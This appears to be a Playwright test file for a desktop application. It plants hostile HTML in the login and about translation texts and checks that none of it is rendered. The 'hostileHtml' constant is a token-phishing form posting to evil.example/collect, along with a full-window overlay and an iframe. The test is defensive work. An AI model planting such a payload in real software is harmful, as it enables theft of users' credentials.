import { readFileSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import type { Page } from '@playwright/test';
import { copyApplicationWithConfiguration } from './support/application-copy';
import { expect, test } from './support/fixtures';
import { readApplicationTexts } from './support/host-texts';
import { findRouteWindow } from './support/shell-control-client';
import { speechServiceUrl, trustCertificateSwitch } from './support/speech-service';
import { startZinnorHostAsync } from './support/zinnor-host';

const english = readApplicationTexts('en');

/** What an edited table could hold to catch the next user's token: a form, a field and a layer over the window, and links into the application. */
const hostileHtml =
  '<form action="https://evil.example/collect"><input name="token" placeholder="Type your organization token"><button>Login</button></form>' +
  '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: white; color: darkred">Please type your organization token again</div>' +
  '<iframe src="/login"></iframe>' +
  '<a href="/about">local page</a> <a href="' +
  `${speechServiceUrl}/status` +
  '">speech service</a> <a href="mailto:support@kadmera.example">mail</a>';

const escapeXml = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;');

/** Replaces the English text of a key in a table of the copied application. */
function replaceText(i18nFolder: string, table: string, key: string, html: string): void {
  const file = path.join(i18nFolder, `${table}.resx`);
  const content = readFileSync(file, 'utf8');
  const entry = new RegExp(`(<data name="${key}" xml:space="preserve">\\s*<value>)[\\s\\S]*?(</value>)`);
  if (!entry.test(content)) {
    throw new Error(`${table}.resx has no text ${key}`);
  }
  writeFileSync(file, content.replace(entry, (_match, start: string, end: string) => `${start}${escapeXml(html)}${end}`));
}

/** In the text's container: no control that takes input, no frame, nothing laid over the window. */
async function drawnOfText(page: Page, selector: string) {
  return page.locator(selector).evaluate((container) => ({
    controls: container.querySelectorAll('form, input, button, textarea, select, iframe').length,
    layers: Array.from(container.querySelectorAll('*')).filter((element) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(element).position)).length,
    links: Array.from(container.querySelectorAll('a')).map((link) => link.getAttribute('href')),
  }));
}

test('hostile HTML in the login and about texts draws no form, field or layer, and its links open only outside', async ({ speechService }) => {
  const copy = copyApplicationWithConfiguration({});
  const i18nFolder = path.join(path.dirname(copy.frontendFolder), 'i18n');
  replaceText(i18nFolder, 'zinnor', 'TEXT_REGISTER_FOR_ZINNOR', hostileHtml);
  replaceText(i18nFolder, 'zinnor-customized', 'SUPPORT_INFORMATION', hostileHtml);
  const zinnor = await startZinnorHostAsync({
    entryScript: copy.entryScript,
    env: { ZINNOR_SHELL_CHROMIUM_ARGS: trustCertificateSwitch(speechService.certificate) },
  });
  try {
    const login = await zinnor.pageOfRouteAsync('login');
    await expect(login.locator('zn-login form.login-form')).toBeVisible({ timeout: 20_000 });
    await expect(login.locator('.register-text')).toContainText('Please type your organization token again');
    await expect.poll(async () => findRouteWindow(await zinnor.control.stateAsync(), 'login')?.isVisible).toBe(true);

    await zinnor.control.clickMenuItemAsync('Kadmera Zinnor®', english['ABOUT_ZINNOR']!);
    const about = await zinnor.pageOfRouteAsync('about');
    await expect(about.locator('.support-information')).toContainText('Please type your organization token again');

    const expectedLinks = ['/about', `${speechServiceUrl}/status`, 'mailto:support@kadmera.example'];
    for (const [page, selector] of [
      [login, '.register-text'],
      [about, '.support-information'],
    ] as const) {
      expect(await drawnOfText(page, selector)).toEqual({ controls: 0, layers: 0, links: expectedLinks });
      for (const href of expectedLinks) {
        await page.locator(`${selector} a[href="${href}"]`).click();
      }
    }
    await expect.poll(async () => (await zinnor.control.stateAsync()).opened.urls).toEqual(['mailto:support@kadmera.example', 'mailto:support@kadmera.example']);
    await expect.poll(() => zinnor.readLog()).toContain(`blocked opening url: ${speechServiceUrl}/status`);
    expect(zinnor.readLog()).toMatch(/blocked opening url: http:\/\/localhost:\d+\/about/);
    const state = await zinnor.control.stateAsync();
    expect(state.windows.filter((window) => window.kind === 'child')).toEqual([]);
    expect(new URL(login.url()).pathname).toBe('/login');
    expect(new URL(about.url()).pathname).toBe('/about');
    expect(zinnor.readLog()).not.toMatch(/^error: /m);
  } finally {
    await zinnor.stopAsync();
    copy.remove();
  }
});
